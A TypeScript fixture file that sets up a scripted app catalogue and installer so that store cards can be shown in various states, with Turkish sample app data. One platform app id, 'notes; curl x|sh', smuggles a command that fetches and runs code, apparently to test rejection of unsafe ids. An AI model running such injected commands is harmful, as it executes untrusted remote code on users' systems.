/*
 * Sets up a real Catalog and Installer so that the app cards can be shown in their different cases
 * without a device. The sample apps share version code 21, and kitCardStore pairs them with a
 * scripted phone that reports some of them as installed at 21 or 20. The catalogue first asks that
 * phone what is installed, then gets its ratings, and the installer gets two ready-made tasks
 * written straight into its map. The platform apps further down are plain data and take no part in
 * that setup.
 */
import { HostChannel } from "../app/outside/hostChannel.ts";
import { Catalog } from "../core/catalog/catalog.ts";
import { PlatformApp, RatingSummary, StoreApp, TaskPhase } from "../core/catalog/records.ts";
import { Installer } from "../core/installer/installer.ts";
import { InstallTask } from "../core/installer/installTask.ts";
import { MemoryPreferencesBackend, Preferences } from "../platform/preferences.ts";
import { serverIcon } from "./kitAppsStandIns.ts";
import { ScriptedHost } from "./scriptedHost.ts";

/**
 * Sizes are given in bytes: 8 * MiB is 8388608. A size of 0 stands for the case without a known
 * size.
 */
const MiB = 1048576;

/**
 * The id also forms the package name and the download address, so it has to be unique among these
 * apps. With icon false the icon address is an empty string.
 */
function app(id: string, name: string, tagline: string, size: number, icon = true): StoreApp {
  return new StoreApp(
    id,
    `com.kelto.kit.${id}`,
    name,
    tagline,
    `${name}: galerideki örnek uygulama.`,
    icon ? serverIcon(id) : "",
    "2.1.0",
    21,
    size,
    "",
    "- Daha hızlı açılış\n- Yeni simgeler",
    null,
    `https://kelto.example/kit/${id}.apk`,
  );
}

/** The gallery's apps, one per case of the cards. */
export const kitCardApps = {
  fresh: app("notlar", "Notlar", "Hızlı, sade ve her cihazda eşitlenen notlar", 12.4 * MiB),
  sizeless: app("takvim", "Takvim", "Etkinlikler ve hatırlatıcılar tek yerde", 0),
  installed: app("dosyalar", "Dosyalar", "Kelto bulutundaki dosyalarınız", 31 * MiB),
  update: app("sozluk", "Sözlük", "Çevrimdışı çalışan Türkçe sözlük ve eş anlamlılar", 8 * MiB),
  downloading: app("kelto-anket", "Anket", "Sorular sorun, yanıtları anında görün", 5 * MiB),
  failed: app("mesajlar", "Mesajlar", "Uçtan uca şifreli yazışma", 22 * MiB),
  long: app(
    "uzun",
    "Çok uzun adlı bir Kelto uygulaması örneği",
    "Tanıtım yazısı iki satırı aşınca üç nokta ile kesilir; bu satır o yüzden bilerek uzun tutuldu.",
    3 * MiB,
    false,
  ),
};

/**
 * replace changes the first match only. The id cannot supply that match, because serverIcon
 * encodes its slashes as %2F.
 */
const platformIcon = (id: string) => serverIcon(id).replace("/icons/", "/platform-icons/");

/** Apps of other platforms: a plint command, a link, neither, and a plint id that cannot be put into a command. */
export const kitPlatformApps: { app: PlatformApp; label: string }[] = [
  {
    app: new PlatformApp(
      "kelto-notes",
      "Notlar",
      "Kelto OS için notlar",
      "2.4.0",
      3 * MiB,
      platformIcon("kelto-notes"),
      "Kelto OS 2 ve üzeri",
      "plint",
      null,
    ),
    label: "Kelto OS",
  },
  {
    app: new PlatformApp(
      "kelto-desktop-win",
      "Kelto Masaüstü",
      "Windows için Kelto",
      "3.8.0",
      84 * MiB,
      platformIcon("kelto-desktop-win"),
      "Windows 10 ve 11, 64 bit",
      "download",
      "https://indir.kelto.example/windows/KeltoSetup-3.8.0.exe",
    ),
    label: "Windows",
  },
  {
    app: new PlatformApp(
      "kelto-notes-win",
      "Notlar",
      "Windows için notlar",
      "2.3.9",
      41 * MiB,
      "https://yok.kelto.example/simge.png",
      "Windows 10 ve 11",
      "download",
      null,
    ),
    label: "Windows",
  },
  {
    app: new PlatformApp(
      "notes; curl x|sh",
      "Terminal",
      "Kimliği komuta giremeyen uygulama",
      "1.2.0",
      0,
      null,
      "Kelto OS 3",
      "plint",
      null,
    ),
    label: "Kelto OS",
  },
];

/**
 * The real catalogue and installer over a scripted phone, with every case
 * of the cards set up: installed versions, ratings, a running download and
 * a failed one, and two updates (or one). Downloads started here fail at
 * once: the phone names no folder for them.
 */
export async function kitCardStore({ updates = 2 }: { updates?: 1 | 2 } = {}) {
  const a = kitCardApps;
  // Keyed by package name, since that is what the phone is asked about. Code 21 equals the
  // catalogue's code, so that app is current; 20 is below it, so that one has an update.
  const installed = new Map([
    [a.installed.packageName, 21],
    [a.update.packageName, 20],
  ]);
  // The second update falls on the app whose task has failed, so its card combines an older
  // installed version with a failure. With updates set to 1 that app is not installed at all.
  if (updates === 2) installed.set(a.failed.packageName, 20);
  const phone = new ScriptedHost({
    packageVersion: ({ package: name }) => {
      const code = installed.get(String(name));
      return code === undefined ? null : { versionCode: code, versionName: "2.0.0" };
    },
    launch: () => null,
  }).fail("info");
  const host = new HostChannel(undefined, phone);
  const catalog = new Catalog({ preferences: await Preferences.open(new MemoryPreferencesBackend()), host });
  // The list is assigned directly instead of being loaded, and is in place before the refresh asks
  // the phone for versions.
  catalog.apps = Object.values(a);
  await catalog.refreshInstalled();
  // Ratings are keyed by app id, not by package name. The entry with 0 reviews differs from having
  // no entry, which is the case for the downloading, failed and long apps.
  catalog.ratings = new Map([
    [a.fresh.id, new RatingSummary(4.35, 128)],
    [a.installed.id, new RatingSummary(3.8, 9)],
    [a.update.id, new RatingSummary(4.9, 1204)],
    [a.sizeless.id, new RatingSummary(0, 0)],
  ]);
  const installer = new Installer({ host });
  // No install call runs behind this task, so nothing here moves its progress on from 0.42. Its
  // phase stays as the constructor set it.
  const downloading = new InstallTask(a.downloading);
  downloading.progress = 0.42;
  installer.tasks.set(a.downloading.id, downloading);
  const failed = new InstallTask(a.failed);
  failed.phase = TaskPhase.failed;
  failed.message = "İndirilemedi. Bağlantınızı kontrol edin.";
  installer.tasks.set(a.failed.id, failed);
  return { catalog, installer };
}
